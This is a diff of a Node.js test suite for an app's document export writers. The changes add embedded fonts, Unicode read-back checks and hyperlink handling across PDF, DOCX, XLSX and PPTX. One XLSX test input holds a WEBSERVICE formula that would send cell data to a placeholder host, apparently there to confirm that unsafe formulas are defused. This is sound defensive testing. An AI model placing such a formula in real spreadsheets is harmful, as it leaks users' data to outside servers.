@@ -4,7 +4,7 @@
 import { test, before, after } from 'node:test';
 import assert from 'node:assert/strict';
 import { execFileSync, spawnSync } from 'node:child_process';
-import { mkdtempSync, rmSync, writeFileSync, mkdirSync } from 'node:fs';
+import { mkdtempSync, readFileSync, rmSync, writeFileSync, mkdirSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { unzipSync, strFromU8 } from 'fflate';
@@ -14,6 +14,15 @@ import { scaleFor } from '../lib/time_scale.mjs';
 const { scaled } = scaleFor('ORVANE_DOCUMENTS_TIME_SCALE');
 
 const writers = await import(process.env.ORVANE_WRITERS_BUNDLE);
+// The PDF fonts as the build ships them, from fonts-dejavu-core.
+const fonts = writers.readPdfFonts(
+  Object.fromEntries(
+    Object.entries(writers.PDF_FONT_FILES).map(([face, file]) => [
+      face,
+      new Uint8Array(readFileSync(join(writers.DEBIAN_FONT_FOLDER, file))),
+    ]),
+  ),
+);
 const PYTHON = '/usr/bin/python3';
 let dir;
 
@@ -43,10 +52,10 @@ function python(script, ...args) {
   return JSON.parse(result.stdout);
 }
 
-test('PDF: text is mapped to printable ASCII', () => {
-  const path = save('resume.pdf', writers.replyPdf('Résumé – “Draft” (v2) back\\slash'));
+test('PDF: every letter and mark reads back as written', () => {
+  const path = save('resume.pdf', writers.replyPdf('Résumé – “Draft” (v2) back\\slash, Łódź', fonts));
   qpdfClean(path);
-  assert.match(pdftotext(path), /R\?sum\? - "Draft" \(v2\) back\\slash/);
+  assert.match(pdftotext(path), /Résumé – “Draft” \(v2\) back\\slash, Łódź/);
 });
 
 const MARKDOWN = [
@@ -65,7 +74,7 @@ const MARKDOWN = [
 ].join('\n');
 
 test('PDF: pdftotext lays a table out in columns and code with its indentation', () => {
-  const path = save('markdown.pdf', writers.replyPdf(MARKDOWN));
+  const path = save('markdown.pdf', writers.replyPdf(MARKDOWN, fonts));
   qpdfClean(path);
   const lines = pdftotext(path).split('\n');
   const line = (word) => lines.find((l) => l.includes(word)) ?? assert.fail(`${word} in ${lines.join('\n')}`);
@@ -98,7 +107,7 @@ test('DOCX: python-docx reads the table as a table and the code line by line', (
 
 test('PDF: 200 paragraphs make several clean pages', () => {
   const text = Array.from({ length: 200 }, (_, i) => `Paragraph ${i + 1} of the notes.`).join('\n\n');
-  const path = save('long.pdf', writers.replyPdf(text));
+  const path = save('long.pdf', writers.replyPdf(text, fonts));
   qpdfClean(path);
   const pages = Number(/Pages:\s+(\d+)/.exec(execFileSync('pdfinfo', [path], { encoding: 'utf8' }))[1]);
   assert.ok(pages > 3, `pages ${pages}`);
@@ -108,7 +117,7 @@ test('PDF: 200 paragraphs make several clean pages', () => {
 });
 
 test('PDF: the whole chat, empty and with "(" at character 120', () => {
-  const empty = save('empty-chat.pdf', writers.chatPdf([]));
+  const empty = save('empty-chat.pdf', writers.chatPdf([], fonts));
   qpdfClean(empty);
   assert.deepEqual(
     pdftotext(empty)
@@ -120,15 +129,18 @@ test('PDF: the whole chat, empty and with "(" at character 120', () => {
   const line = `${'x'.repeat(119)}(tail`;
   const chat = save(
     'chat.pdf',
-    writers.chatPdf([
-      { role: 'user', content: line },
-      { role: 'assistant', content: '• ok' },
-    ]),
+    writers.chatPdf(
+      [
+        { role: 'user', content: line },
+        { role: 'assistant', content: '• ok' },
+      ],
+      fonts,
+    ),
   );
   qpdfClean(chat);
   const out = pdftotext(chat);
   assert.match(out, /You/);
-  assert.match(out, /- ok/);
+  assert.match(out, /• ok/);
 });
 
 test('PDF and Office files from hostile replies stay valid', () => {
@@ -140,7 +152,7 @@ test('PDF and Office files from hostile replies stay valid', () => {
   ];
   hostile.forEach((text, i) => {
     for (const kind of ['pdf', 'docx', 'xlsx', 'pptx']) {
-      const file = writers.buildExportFile(kind, text);
+      const file = writers.buildExportFile(kind, text, fonts);
       if (file === null) continue;
       const path = save(`hostile-${i}-${file.name}`, file.bytes);
       if (path.endsWith('.pdf')) qpdfClean(path);
@@ -179,13 +191,19 @@ test('XLSX: money, percentages, safe formulas and plain text in openpyxl', () =>
     '| Item | Cost | Share |',
     '|---|---|---|',
     '| R&D <5% | $1,200.50 | 12% |',
-    '| Travel | 2 | 3% |',
+    '| [Travel](https://example.com/travel) | 2 | 3% |',
     '| Total | =SUM(B2:B3) | =WEBSERVICE("https://x.example/?q="&A2) |',
   ].join('\n');
   const path = save('costs.xlsx', writers.replyXlsx(table));
   const { freeze, cells } = python(xlsxRead, path);
   assert.equal(freeze, 'A2');
   assert.equal(cells.A2[0], 'R&D <5%');
+  assert.equal(cells.A3[0], 'Travel');
+  const link = python(
+    'import sys,json,openpyxl\nws=openpyxl.load_workbook(sys.argv[1]).active\nprint(json.dumps(ws["A3"].hyperlink.target))',
+    path,
+  );
+  assert.equal(link, 'https://example.com/travel');
   assert.deepEqual(cells.B2.slice(0, 2), [1200.5, '#,##0.00']);
   assert.deepEqual(cells.C2.slice(0, 2), [0.12, '0.0%']);
   assert.equal(cells.B4[0], '=SUM(B2:B3)');
@@ -198,7 +216,7 @@ test('XLSX: money, percentages, safe formulas and plain text in openpyxl', () =>
 });
 
 test('XLSX: one table row exports as DOCX instead', () => {
-  const file = writers.buildExportFile('xlsx', '| only | header |');
+  const file = writers.buildExportFile('xlsx', '| only | header |', fonts);
   assert.equal(file.name, 'orvane-reply.docx');
   assert.match(file.mime, /wordprocessingml/);
 });
@@ -223,8 +241,15 @@ function checkPackageClosure(bytes) {
     const base = root ? '' : relsName.replace(/_rels\/([^/]+)\.rels$/, '$1');
     const folder = base.includes('/') ? base.slice(0, base.lastIndexOf('/') + 1) : '';
     const ids = new Set();
-    for (const [, id, target] of text[relsName].matchAll(/Id="([^"]+)"[^>]*Target="([^"]+)"/g)) {
+    for (const [, id, target, external] of text[relsName].matchAll(
+      /Id="([^"]+)"[^>]*Target="([^"]+)"( TargetMode="External")?/g,
+    )) {
       ids.add(id);
+      // A link opens its address; only a part inside the package must be there.
+      if (external) {
+        assert.match(target, /^(https?:\/\/|mailto:)/, `${relsName} -> ${target}`);
+        continue;
+      }
       const resolved = new URL(target, `http://x/${folder}`).pathname.slice(1);
       assert.ok(names.includes(resolved), `${relsName} -> ${target}`);
     }
@@ -239,7 +264,7 @@ test('PPTX: the package is closed and the deck follows the slide rules', () => {
   const rows = Array.from({ length: 20 }, (_, i) => `| r${i + 1} | a${i} | b${i} |`).join('\n');
   const seven = `| ${'h |'.repeat(7)}\n|${'---|'.repeat(7)}\n| ${'v |'.repeat(7)}`;
   const long = `${'This first sentence is what the slide shows.'} ${'More words follow here. '.repeat(12)}`.trim();
-  const deck = `# Quarterly review\n\n## Numbers\n\n| Row | A | B |\n|---|---|---|\n${rows}\n\n## Wide\n\n${seven}\n\n## Long\n\n- ${long}`;
+  const deck = `# Quarterly review\n\n## Numbers\n\n| Row | A | B |\n|---|---|---|\n${rows}\n\n## Wide\n\n${seven}\n\n## Long\n\n- ${long}\n- See [the report](https://example.com/report)`;
   const bytes = writers.replyPptx(deck);
   const text = checkPackageClosure(bytes);
   const slide = (n) => text[`ppt/slides/slide${n}.xml`];
@@ -252,6 +277,7 @@ test('PPTX: the package is closed and the deck follows the slide rules', () => {
   const notes = text['ppt/notesSlides/notesSlide6.xml'];
   assert.ok(notes.includes(long), 'the whole bullet is in the notes');
   assert.match(text['docProps/app.xml'], /<Slides>6<\/Slides><Notes>1<\/Notes>/);
+  assert.match(slide(6), /<a:hlinkClick r:id="rId\d+"\/><\/a:rPr><a:t>the report<\/a:t>/);
   save('deck.pptx', bytes);
 });
 
@@ -259,12 +285,18 @@ test('LibreOffice opens the DOCX, XLSX and PPTX', { timeout: scaled(180_000) }, 
   const folder = join(dir, 'soffice');
   mkdirSync(folder);
   const inputs = [
-    save('lo-doc.docx', writers.replyDocx(`# Word check\n\nHello from the writer.\n\n${MARKDOWN}`)),
+    save(
+      'lo-doc.docx',
+      writers.replyDocx(`# Word check\n\nHello from [the writer](https://example.com/w).\n\n${MARKDOWN}`),
+    ),
     save(
       'lo-sheet.xlsx',
       writers.replyXlsx('| Item | Cost |\n|---|---|\n| a | 1 |\n| b | 2 |\n| Total | =SUM(B2:B3) |'),
     ),
-    save('lo-deck.pptx', writers.replyPptx(`# Deck check\n\n## Part\n\n- Bullet from the writer\n\n${MARKDOWN}`)),
+    save(
+      'lo-deck.pptx',
+      writers.replyPptx(`# Deck check\n\n## Part\n\n- Bullet from [the writer](https://example.com/w)\n\n${MARKDOWN}`),
+    ),
   ];
   // Its exit status says little; the files it writes are what count.
   run('soffice', [
